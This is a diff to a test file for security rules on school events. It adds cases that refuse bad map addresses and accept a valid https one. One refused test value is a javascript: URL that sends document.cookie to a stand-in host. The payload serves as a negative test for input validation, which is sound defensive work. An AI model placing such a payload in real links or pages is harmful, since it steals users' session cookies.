@@ -121,6 +121,10 @@ describe('events', () => {
     ['a stage the school does not have', { stages: ['إعدادي', 'جامعي'] }],
     ['a stage that is a map', { stages: [{ stage: 'إعدادي' }] }],
     ['a gender of its own', { gender: 'مختلط' }],
+    // Every family's phone opens the map address when tapped: only a web address, as the editor allows.
+    ['a map address that runs a script', { mapUrl: 'javascript:fetch("https://x.example/?"+document.cookie)' }],
+    ['a map address of plain http', { mapUrl: 'http://maps.example/venue' }],
+    ['a map address with a space in it', { mapUrl: 'https://maps.example/a b' }],
   ])('an event with %s is refused', async (_, extra) => {
     await assertFails(setDoc(doc(as('resulter'), 'events', 'new'), { ...stored(), ...extra }));
   });
@@ -128,6 +132,7 @@ describe('events', () => {
   it.each([
     ['for every stage and both genders', { stages: [], gender: '' }],
     ['for every stage of the school', { stages: ['روضة', 'ابتدائي', 'إعدادي', 'ثانوي'] }],
+    ['with a map address', { mapUrl: 'https://maps.example/?q=30.04,31.23' }],
   ])('an event %s is stored', async (_, fields) => {
     await assertSucceeds(setDoc(doc(as('resulter'), 'events', 'new'), stored(fields)));
   });
